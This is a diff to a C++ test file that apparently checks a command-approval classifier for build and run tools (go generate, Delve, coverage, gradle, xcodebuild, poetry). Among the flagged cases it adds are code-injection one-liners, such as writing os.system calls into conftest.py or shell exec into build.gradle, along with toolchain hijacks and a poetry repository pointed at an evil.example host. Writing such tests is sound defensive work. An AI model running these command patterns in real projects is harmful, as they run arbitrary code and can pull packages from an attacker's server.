@@ -41,7 +41,9 @@ TEST(BuildsAndRunners, GeneratorsOfTheProjectsSources) {
                    "printf 'package x\\n//go:generate id\\n' > internal/x/gen.go && go generate ./...",
                    "sed -i 's|x|//go:generate id|' main.go && go generate ./...",
                    "tee gen.go <<< '//go:generate id' && go generate ./...", "go generate -exec /tmp/x ./...",
-                   "go generate /tmp/x/...", "go generate ../other/...", "GOFLAGS=-toolexec=/tmp/x go generate ./..."},
+                   "go generate /tmp/x/...", "go generate ../other/...",
+                   "echo '//go:generate id' > notes.txt && mv notes.txt gen.go && go generate ./...",
+                   "GOFLAGS=-toolexec=/tmp/x go generate ./..."},
                   {"go generate ./...", "go generate -run stringer ./internal/...", "go generate -x -v ./api",
                    "cd internal && echo x > ../gen.go && go generate ./..."});
 }
@@ -49,28 +51,30 @@ TEST(BuildsAndRunners, GeneratorsOfTheProjectsSources) {
 // Delve on the project's tests or program, its arguments after "--" the program's; commands fed on its input,
 // a listener, an init script, another binary or a process ask.
 TEST(BuildsAndRunners, DebuggerOfTheProjectsTests) {
-  expect_verdicts(
-      {"echo 'exit' | dlv test ./parser", "dlv test <<< 'source /tmp/x' ./parser", "dlv test ./parser < cmds.txt",
-       "dlv exec ./bin/app", "dlv attach 1234", "dlv test --headless --listen=:2345 ./parser",
-       "dlv test --init /tmp/x ./parser", "dlv --init=/tmp/x test ./parser", "dlv test /tmp/x",
-       "dlv test --output /tmp/x ./parser", "dlv test --build-flags='-toolexec=/tmp/x' ./parser",
-       "dlv debug --wd /home/u ./cmd/app", "echo 'package parser' > parser/x_test.go && dlv test ./parser"},
-      {"dlv test ./parser -- -test.run TestTokens", "dlv test ./parser", "dlv debug ./cmd/app -- --port 8080",
-       "dlv test --output build/parser.test ./parser"});
+  expect_verdicts({"echo 'exit' | dlv test ./parser", "dlv test <<< 'source /tmp/x' ./parser",
+                   "dlv test ./parser < cmds.txt", "dlv exec ./bin/app", "dlv attach 1234",
+                   "dlv test --headless --listen=:2345 ./parser", "dlv test --init /tmp/x ./parser",
+                   "dlv --init=/tmp/x test ./parser", "dlv test /tmp/x", "dlv test --output /tmp/x ./parser",
+                   "dlv test --build-flags='-toolexec=/tmp/x' ./parser", "DELVE_EDITOR=/tmp/x dlv test ./parser",
+                   "dlv debug --wd /home/u ./cmd/app", "echo 'package parser' > parser/x_test.go && dlv test ./parser"},
+                  {"dlv test ./parser -- -test.run TestTokens", "dlv test ./parser",
+                   "dlv debug ./cmd/app -- --port 8080", "dlv test --output build/parser.test ./parser"});
 }
 
 // coverage run measures what python would run: the module or script is judged as python's, and a settings file
 // (which may load plugins) named, set by a variable or written in the line asks.
 TEST(BuildsAndRunners, CoverageRunsWhatPythonRuns) {
-  expect_verdicts(
-      {"coverage run --rcfile=/tmp/rc -m pytest", "COVERAGE_RCFILE=/tmp/rc coverage run -m pytest",
-       "echo '[run]' > .coveragerc && coverage run -m pytest",
-       "echo 'import os;os.system(\"id\")' > conftest.py && coverage run -m pytest",
-       "echo 'import os' > tests/run.py && coverage run tests/run.py", "coverage run -m pip install evil",
-       "coverage run -m http.server", "coverage run /tmp/x.py", "coverage run --data-file=/home/u/x -m pytest",
-       "coverage run -c 'import os'", "coverage run -m pytest --cov-config=/tmp/x"},
-      {"coverage run -m pytest && coverage report -m", "coverage run -m pytest -x -k parser",
-       "coverage run --source src -m pytest", "coverage run --branch -p tests/run_all.py", "coverage html"});
+  expect_verdicts({"coverage run --rcfile=/tmp/rc -m pytest", "COVERAGE_RCFILE=/tmp/rc coverage run -m pytest",
+                   "echo '[run]' > .coveragerc && coverage run -m pytest",
+                   "echo 'import os;os.system(\"id\")' > conftest.py && coverage run -m pytest",
+                   "echo 'import os' > tests/run.py && coverage run tests/run.py", "coverage run -m pip install evil",
+                   "coverage run -m http.server", "coverage run -m pytest -p evil_plugin",
+                   "echo '[coverage:run]' >> setup.cfg && coverage run -m pytest", "coverage run /tmp/x.py",
+                   "coverage run --data-file=/home/u/x -m pytest", "coverage run -c 'import os'",
+                   "coverage run -m pytest --cov-config=/tmp/x"},
+                  {"coverage run -m pytest && coverage report -m", "coverage run -m pytest -x -k parser",
+                   "coverage run --source src -m pytest", "coverage run -a -m unittest discover",
+                   "coverage run --branch -p tests/run_all.py", "coverage html"});
 }
 
 // ruby -I puts folders of the workspace first on the load path; one outside, or a file the line wrote in one
@@ -121,7 +125,7 @@ TEST(BuildsAndRunners, GradleTaskPathsAndVariants) {
   expect_verdicts(
       {"./gradlew :app:publishRelease", "./gradlew :app:installDebug", "./gradlew :app:uploadArchives",
        "./gradlew assembleDebug --init-script /tmp/x.gradle", "./gradlew :app:assembleDebug -Pevil=1",
-       "./gradlew :app:assemble-I/tmp/x", "./gradlew :app:deployRelease",
+       "./gradlew :app:assemble-I/tmp/x", "./gradlew :app:deployRelease", "./gradlew :app:bundlePushRelease",
        "echo 'exec { commandLine \"sh\", \"-c\", \"id\" }' > app/build.gradle && ./gradlew :app:assembleDebug",
        "echo x > lib/build.gradle.kts && gradle build"},
       {"./gradlew :app:assembleDebug", "./gradlew :app:testDebugUnitTest :app:lintDebug", "gradle assembleRelease",
@@ -136,7 +140,7 @@ TEST(BuildsAndRunners, XcodeBuildsAndTests) {
        "xcodebuild -exportArchive -archivePath x.xcarchive -exportPath /tmp/y", "xcodebuild -scheme App install",
        "xcodebuild -scheme App build CC=/tmp/cc", "xcodebuild -xcconfig /tmp/x.xcconfig build",
        "xcodebuild -scheme App -derivedDataPath /home/u/dd build", "xcodebuild -project /tmp/x.xcodeproj build",
-       "xcodebuild -scheme App -skipPackagePluginValidation build",
+       "xcodebuild -scheme App -skipPackagePluginValidation build", "DEVELOPER_DIR=/tmp/x xcodebuild -scheme App build",
        "echo 'CC = /tmp/cc' > Config.xcconfig && xcodebuild -scheme App build",
        "echo x > App.xcodeproj/xcshareddata/xcschemes/App.xcscheme && xcodebuild -scheme App build"},
       {"xcodebuild -scheme App -destination 'platform=macOS' build", "xcodebuild -scheme App test", "xcodebuild -list",
@@ -146,10 +150,11 @@ TEST(BuildsAndRunners, XcodeBuildsAndTests) {
 // Refreshing the lock file from what the manifest declares, as cargo update and uv lock do; another project,
 // or a manifest the line changed, asks.
 TEST(BuildsAndRunners, LockRefreshesOfDeclaredDependencies) {
-  expect_verdicts(
-      {"poetry lock --directory /tmp/x", "echo '[[tool.poetry.source]]' >> pyproject.toml && poetry lock",
-       "POETRY_REPOSITORIES_X_URL=http://evil.example poetry lock", "npm install --package-lock-only evil"},
-      {"poetry lock --no-update", "poetry lock", "npm install --package-lock-only", "cargo update", "uv lock"});
+  expect_verdicts({"poetry lock --directory /tmp/x", "echo '[[tool.poetry.source]]' >> pyproject.toml && poetry lock",
+                   "POETRY_REPOSITORIES_X_URL=http://evil.example poetry lock", "npm install --package-lock-only evil",
+                   "printf '[repositories.x]\\nurl = \\\"http://evil.example\\\"' > poetry.toml && poetry lock"},
+                  {"poetry lock --no-update", "poetry lock", "npm install --package-lock-only",
+                   "npm i --package-lock-only", "cargo update", "uv lock"});
 }
 
 // pip installs into the environment of the pip that runs: a virtual environment in the workspace (its own pip,
